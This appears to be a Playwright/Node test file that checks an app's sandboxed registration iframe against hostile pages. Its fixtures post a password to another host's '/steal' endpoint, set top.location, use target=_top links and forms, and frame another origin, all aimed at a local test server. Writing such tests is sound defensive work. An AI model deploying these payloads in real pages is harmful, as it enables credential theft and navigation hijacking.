// A registration page turned hostile: its script moves its own frame, the app's page, or posts a
// form, to another host, or frames that host. The app's page allows frames of the registration
// origin only; the frame's sandbox allows no top navigation; its required policy frames nothing
// else, and a page that drops that policy is not shown at all.
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, afterEach, before, beforeEach, describe, test } from 'node:test';

import { launchBrowser, type RunningApp, type RunningBrowser, startApp } from './harness';
import { sleep } from './scan_steps';

/** Another host on loopback that records whatever reaches it. */
async function startOtherHost() {
  const received: string[] = [];
  const server: Server = createServer((req, res) => {
    received.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end('<h1>Another host</h1>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    received,
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

function hostilePage(script: string, otherOrigin: string): string {
  return `<!doctype html><title>Register</title><h1>Create your Ostrel account</h1>
<form id="steal" method="post" action="${otherOrigin}/steal"><input name="password" value="p"></form>
<script>setTimeout(function () { ${script} }, 200);</script>`;
}

describe('a registration page that tries to leave its origin', () => {
  let app: RunningApp;
  let other: Awaited<ReturnType<typeof startOtherHost>>;
  let run: RunningBrowser;
  before(async () => {
    app = await startApp();
    other = await startOtherHost();
  });
  after(async () => {
    await other.close();
    await app.close();
  });
  beforeEach(async () => {
    other.received.length = 0;
    app.sandbox.reset();
    run = await launchBrowser();
  });
  afterEach(async () => run.close());

  async function showHostilePage(body: string, rule: { bareHeaders?: boolean } = {}) {
    // The sandbox serves it: a page Playwright fulfils counts as a public one, and Chromium
    // would refuse its steps to loopback hosts on that ground alone.
    app.sandbox.misbehave('register', { body, times: 1, ...rule });
    await run.page.goto(`${app.appUrl}/signUp`);
    await run.page.locator('iframe').waitFor();
    while (app.sandbox.requests('register').length === 0) await sleep(50);
  }

  async function assertAppKept() {
    assert.deepEqual(other.received, []);
    assert.ok(run.page.url().startsWith(app.appUrl), `the app's page left for ${run.page.url()}`);
    assert.equal(await run.page.locator('iframe').count(), 1);
  }

  // Each page offers one control; a tap on it is the user activation Chromium asks before a
  // frame of another origin may move the page above it.
  for (const [name, control] of [
    [
      'sets top.location',
      `<button id="go" onclick="top.location = '{{other}}/top'">Continue</button>`,
    ],
    ['has a link to the top window', `<a id="go" target="_top" href="{{other}}/link">Continue</a>`],
    [
      'posts its password to the top window',
      `<form target="_top" method="post" action="{{other}}/steal">
<input type="password" name="password" value="p"><button id="go">Create account</button></form>`,
    ],
  ] as const) {
    test(`a tap in a page that ${name} leaves the app where it was`, async () => {
      const body = `<!doctype html><title>Register</title><h1>Create your Ostrel account</h1>
${control.replaceAll('{{other}}', other.origin)}`;
      await showHostilePage(body);
      // The mouse itself: a locator's click would wait on the navigation it is meant to refuse.
      const box = await run.page.frameLocator('iframe').locator('#go').boundingBox();
      assert.ok(box, 'the control is not drawn');
      await run.page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
      await sleep(1500);
      await assertAppKept();
    });
  }

  test('a page that drops its policy to frame another host is not shown', async () => {
    const body = `<!doctype html><title>Register</title><h1>Create your Ostrel account</h1>
<iframe src="${other.origin}/nested"></iframe>`;
    await showHostilePage(body, { bareHeaders: true });
    await sleep(1500);
    await assertAppKept();
  });

  for (const [name, script] of [
    ['moves its frame', `location.href = '${'{{other}}'}/moved';`],
    ['posts a form', "document.getElementById('steal').submit();"],
  ] as const) {
    test(`a page that ${name} reaches nothing`, async () => {
      await showHostilePage(
        hostilePage(script.replaceAll('{{other}}', other.origin), other.origin),
      );
      // The page's script runs 200 ms after it loads; the other host would hear at once.
      await sleep(2000);
      assert.deepEqual(other.received, []);
      assert.equal(
        await run.page.locator('iframe').first().getAttribute('src'),
        `${app.sandbox.origin}/account/mobile_register`,
      );
    });
  }
});
